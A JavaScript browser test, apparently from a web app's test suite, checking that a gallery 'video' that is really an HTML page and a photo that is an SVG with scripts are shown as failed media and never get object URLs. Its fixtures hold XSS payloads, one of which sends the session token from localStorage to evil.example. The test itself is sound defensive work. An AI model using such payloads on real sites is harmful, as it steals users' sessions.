// Gallery files that are not what they claim to be, in a real browser against the fake service: a
// "video" that is a web page and a photo that is an SVG with a script draw as the failed video and
// the failed picture, and no object URL of their types is ever made at the app's address.
import assert from 'node:assert/strict';
import { Buffer } from 'node:buffer';
import { test } from 'node:test';

import { APP_URL, browserForTests, expectNoErrors, fake, openApp, received, sleep } from '../lib.mjs';

const browser = await browserForTests();

const GENERAL = 'Could not connect or complete this action. Please retry.';
const SHOWN = ['image/png', 'image/jpeg', 'image/webp', 'image/gif', 'video/webm', 'video/mp4'];
const PAGE = '<!doctype html><script>fetch("https://evil.example/?" + localStorage.getItem("ostrel-session"))</script>';
const SVG = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.getItem(\'ostrel-session\'))"><script>alert(1)</script></svg>';
const file = (id, kind, type, text, minute) => ({
  id,
  user_id: 'u-ana',
  kind,
  members_only: false,
  type,
  data: Buffer.from(text).toString('base64'),
  created_at: new Date(Date.UTC(2026, 0, 1, 13, minute)).toISOString(),
});

/** Records the type of every object URL the page makes. */
function recordObjectUrls() {
  const made = [];
  Object.defineProperty(window, 'madeObjectUrls', { value: made });
  const create = URL.createObjectURL.bind(URL);
  URL.createObjectURL = (blob) => {
    const url = create(blob);
    made.push({ url, type: blob.type });
    return url;
  };
}

test('a gallery "video" served as a web page and an SVG photo draw as failed media and make no object URL of their types', async () => {
  await fake.seed({ media: [file('m-ana-page', 'video', 'text/html', PAGE, 0), file('m-ana-svg', 'photo', 'image/svg+xml', SVG, 1)] });
  const { context, page, errors } = await openApp(browser, { token: await fake.session('marek@calvora.test') });
  await context.addInitScript(recordObjectUrls);
  await page.goto(`${APP_URL}/player/u-ana`);
  await page.getByRole('heading', { name: 'Achievements', exact: true }).waitFor();

  await page.getByLabel('Ana Morales 5/6', { exact: true }).click();
  const viewer = page.locator('[data-testid="media-viewer"]');
  await viewer.getByText('5 / 6', { exact: true }).waitFor();
  await viewer.getByText(GENERAL, { exact: true }).waitFor();
  assert.equal(await viewer.locator('video').count(), 0, 'no player for a web page');

  await viewer.getByRole('button', { name: '→', exact: true }).click();
  await viewer.getByText('6 / 6', { exact: true }).waitFor();
  const asked = async (path) => (await fake.requests()).some((r) => r.method === 'GET' && r.path === path);
  await received('GET', '/profile-media/m-ana-svg', 1, 50);
  assert.ok(await asked('/profile-media/m-ana-page'), 'the web page was fetched');
  assert.ok(await asked('/profile-media/m-ana-svg'), 'the SVG was fetched');
  // The failed picture leaves its box empty: no image of the SVG is drawn.
  await sleep(500);
  assert.equal(await viewer.locator('img').count(), 0);

  const made = await page.evaluate(() => window.madeObjectUrls);
  assert.ok(made.length > 0, 'the other gallery pictures came through object URLs');
  assert.deepEqual(made.filter(({ type }) => !SHOWN.includes(type)), [], 'only picture and video types');
  // Nothing on the page points at an object URL that is not a picture or a video.
  const linked = await page.evaluate(() => [...document.querySelectorAll('[src^="blob:"], [href^="blob:"]')].map((node) => node.src || node.href));
  assert.ok(linked.every((url) => made.some((one) => one.url === url)));
  expectNoErrors(errors);
  await context.close();
});
